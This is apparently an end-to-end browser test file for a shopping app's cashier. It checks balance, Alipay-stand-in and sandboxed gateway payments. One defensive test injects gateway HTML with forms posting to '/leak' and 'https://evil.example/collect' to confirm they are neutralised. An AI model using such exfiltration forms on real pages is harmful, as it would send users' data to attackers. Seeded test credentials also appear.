// The cashier in the browser, as the seeded member who has a pay password: an order placed through the
// API is paid from the balance, through the Alipay stand-in (cancelled, then paid) and through the two
// gateway pages, which carry no script and still pay and cancel. The server's own order record says
// whether it is paid.
import type { Locator, Page } from 'playwright-core';
import { beforeAll, describe, expect, it } from 'vitest';
import { allGoods } from '../../server/src/data/catalogue';
import { buildCashierHarness, openHarness } from './services_harness';
import { baseUrl, cannedAnswer, errorsOf, seedMemberToken as memberToken, screenshot, topPage } from './support';

beforeAll(buildCashierHarness, 120_000);

const MEMBER = { id: 10002, mobile: '13800138000', password: 'abc12345', payPassword: '123456' };
const FORM = { 'Content-Type': 'application/x-www-form-urlencoded' };

async function api(token: string, method: 'GET' | 'POST', path: string, params: Record<string, string> = {}) {
  const query = new URLSearchParams(params).toString();
  const res = await fetch(`${baseUrl()}/drt/kvo${path}${method === 'GET' ? `?${query}` : ''}`, {
    method,
    headers: { ...FORM, Token: token },
    body: method === 'POST' ? query : undefined,
  });
  return (await res.json()) as { code: number; message: string; data?: Record<string, unknown> };
}

const goods = allGoods().find((g) => !g.isVirtual && g.products[0].stock > 5) ?? allGoods()[0];

/** Places one order of the goods to the member's default address; its number and payable text. */
async function placeOrder(token: string): Promise<{ orderNo: string; price: string }> {
  const placed = await api(token, 'POST', '/order/addOrder', {
    spec_id: goods.products[0].id,
    order_type: 'retail',
    quantity: '1',
    address_id: '3002',
    is_branch: 'false',
  });
  if (placed.code !== 0) throw new Error(`addOrder: ${placed.message}`);
  return { orderNo: String(placed.data?.order_no), price: (goods.products[0].priceCents / 100).toFixed(2) };
}

async function isPaid(token: string, orderNo: string): Promise<boolean> {
  const info = await api(token, 'GET', '/order/orderInfo', { orderNo });
  return info.data?.pay_status === '1';
}

/** Signed in as the member, "确认支付" on the order-placed stand-in opens the order's cashier. */
async function openCashier(token: string, order: { orderNo: string; price: string }, dark = false): Promise<Page> {
  return (await openCashierWithLeaks(token, order, dark)).page;
}

/** The same, with the requests the page made to "/leak". */
async function openCashierWithLeaks(token: string, order: { orderNo: string; price: string }, dark = false) {
  const record = JSON.stringify(JSON.stringify({ id: MEMBER.id, mobile: MEMBER.mobile, token }));
  const { page, leaks } = await openHarness(
    {},
    {
      name: 'cashier_harness',
      query: `?${new URLSearchParams({ ...order, ...(dark ? { theme: 'dark' } : {}) })}`,
      prepare: async (p) => {
        // Only the app's own document: the gateway frames have no storage to write to.
        await p.addInitScript((r) => {
          if (window.top === window) localStorage.setItem('CapacitorStorage.memberRecord', r);
        }, record);
      },
    },
  );
  await page.getByRole('button', { name: '确认支付' }).click();
  await topPage(page).getByTestId('pay-channel').first().waitFor();
  return { page, leaks };
}

/** Opens the cashier again over whatever page is on top, as the order pages will. */
async function reopenCashier(page: Page, { orderNo, price }: { orderNo: string; price: string }): Promise<void> {
  const link = `/mall/pay?orderNo=${encodeURIComponent(orderNo)}&price=${encodeURIComponent(price)}&discr=retail`;
  await page.evaluate((l) => window.openRoute(l), link);
  await topPage(page).getByTestId('pay-channel').first().waitFor();
}

const channel = (page: Page, name: string): Locator => topPage(page).getByRole('radio', { name });
const payButton = (page: Page) => topPage(page).getByRole('button', { name: '立即支付' });

async function until(check: () => Promise<boolean>, what: string, ms = 10_000): Promise<void> {
  const end = Date.now() + ms;
  while (Date.now() < end) {
    if (await check()) return;
    await new Promise((r) => setTimeout(r, 200));
  }
  throw new Error(`timed out: ${what}`);
}

describe('the cashier', () => {
  it('pays an order from the balance with the pay password; the server holds it paid', async () => {
    const token = await memberToken();
    const order = await placeOrder(token);
    const page = await openCashier(token, order);
    const top = topPage(page);
    expect(await top.getByTestId('pay-amount').innerText()).toBe(order.price);
    expect(await top.getByRole('radio').count()).toBe(7);
    expect(await channel(page, '支付宝').isChecked()).toBe(true);
    await screenshot('cashier_light', page);

    await channel(page, 'Sorvane值余额').check();
    expect(await top.getByRole('radio', { checked: true }).count()).toBe(1);
    await payButton(page).click();
    const keypad = page.getByRole('dialog', { name: '请输入支付密码' });
    await keypad.waitFor();
    await screenshot('cashier_keypad_light', page);
    for (const digit of MEMBER.payPassword) await keypad.getByRole('button', { name: digit, exact: true }).click();
    await keypad.waitFor({ state: 'detached' });
    await page.getByText('支付成功').waitFor();
    await screenshot('cashier_paid_light', page);
    expect(await isPaid(token, order.orderNo)).toBe(true);

    await page.getByRole('button', { name: '查看订单' }).click();
    await topPage(page).locator('.order-detail').waitFor();
    expect(errorsOf(page)).toEqual([]);
  });

  it('Alipay: gives way to the order detail at once; a cancel leaves it unpaid, a payment pays it', async () => {
    const token = await memberToken();
    const order = await placeOrder(token);
    const page = await openCashier(token, order);
    await payButton(page).click();
    const sheet = page.getByTestId('pay-kit-sheet');
    await sheet.waitFor();
    // Handed to the kit: the cashier is already the order detail underneath the kit's sheet.
    await topPage(page).locator('.order-detail').waitFor();
    await sheet.getByRole('button', { name: '取消' }).click();
    await sheet.waitFor({ state: 'detached' });
    await page.waitForTimeout(500);
    expect(await isPaid(token, order.orderNo)).toBe(false);

    await reopenCashier(page, order);
    await payButton(page).click();
    await sheet.waitFor();
    await topPage(page).locator('.order-detail').waitFor();
    await sheet.getByRole('button', { name: '模拟支付成功' }).click();
    await until(() => isPaid(token, order.orderNo), 'the order paid');
    expect(errorsOf(page)).toEqual([]);
  });

  it('the gateway pages carry no script and still cancel and pay, then show the order', async () => {
    const token = await memberToken();
    const order = await placeOrder(token);
    const page = await openCashier(token, order);

    // The HTML gateway: its form posts in its own frame; cancelled, nothing is paid.
    await channel(page, '快捷支付').check();
    await payButton(page).click();
    const htmlFrame = page.frameLocator('iframe[srcdoc]');
    await htmlFrame.getByRole('button', { name: '取消支付' }).click();
    await htmlFrame.getByText('支付已取消').waitFor();
    expect(await page.getAttribute('iframe[srcdoc]', 'sandbox')).toBe('allow-forms');
    await topPage(page).getByRole('button', { name: '返回' }).click();
    await topPage(page).locator('.order-detail').waitFor();
    expect(await isPaid(token, order.orderNo)).toBe(false);

    // The web gateway on the back end's origin: a frame without script whose form still submits.
    await reopenCashier(page, order);
    await channel(page, '网银支付').check();
    await payButton(page).click();
    const webFrame = page.frameLocator('iframe[src*="/sim-pay/gateway"]');
    await webFrame.getByRole('button', { name: '确认支付' }).click();
    await webFrame.getByText('支付成功').waitFor();
    const sandbox = (await page.getAttribute('iframe[src*="/sim-pay/gateway"]', 'sandbox'))?.split(' ') ?? [];
    expect(sandbox).not.toContain('allow-scripts');
    expect(await isPaid(token, order.orderNo)).toBe(true);
    // Back walks the frame's history first, then leaves for the order.
    for (let i = 0; i < 5 && !(await topPage(page).locator('.order-detail').isVisible()); i++) {
      await topPage(page).getByRole('button', { name: '返回' }).click();
      await page.waitForTimeout(300);
    }
    await topPage(page).locator('.order-detail').waitFor();
    expect(errorsOf(page)).toEqual([]);
  });

  it("the HTML gateway's forms post only to the provider, and only inside their frame", async () => {
    const token = await memberToken();
    const order = await placeOrder(token);
    const gateway = `${baseUrl()}/sim-pay/gateway/cancel`;
    await cannedAnswer({
      path: '/drt/reapal/appPay',
      body: {
        code: 0,
        message: 'ok',
        data: {
          Object: {
            orderSn: order.orderNo,
            thirdHtml:
              `<form method="post" action="${gateway}"><button>取消支付</button></form>` +
              '<form method="post" action="/leak"><button>相对地址</button></form>' +
              '<form method="post" action="https://evil.example/collect"><button>别处</button></form>',
          },
        },
      },
    });
    const { page, leaks } = await openCashierWithLeaks(token, order);
    await channel(page, '快捷支付').check();
    await payButton(page).click();
    const frame = page.frameLocator('iframe[srcdoc]');
    await frame.getByRole('button', { name: '相对地址' }).waitFor();
    const actions = await frame.locator('form').evaluateAll((all) => all.map((f) => f.getAttribute('action')));
    expect(actions).toEqual([gateway, null, null]);
    await frame.getByRole('button', { name: '相对地址' }).click();
    await frame.getByRole('button', { name: '别处' }).click();
    await page.waitForTimeout(500);
    expect(leaks).toEqual([]);
    // The one allowed form reaches the provider, which knows no such payment.
    await frame.getByRole('button', { name: '取消支付' }).click();
    await frame.getByText('支付信息不存在').waitFor();
    expect(page.url()).toContain('/__harness/cashier_harness/');
  });

  it('looks right in the dark theme, with the keypad over it', async () => {
    const token = await memberToken();
    const page = await openCashier(token, await placeOrder(token), true);
    await screenshot('cashier_dark', page);
    await channel(page, 'Sorvane券余额').check();
    await payButton(page).click();
    await page.getByRole('dialog', { name: '请输入支付密码' }).waitFor();
    await screenshot('cashier_keypad_dark', page);
    // Closed again, back asks whether to give up.
    await page.getByRole('button', { name: '关闭' }).click();
    await topPage(page).getByRole('button', { name: 'Back' }).click();
    await page.getByText('确认放弃支付吗？').waitFor();
    await screenshot('cashier_leave_dark', page);
  });
});
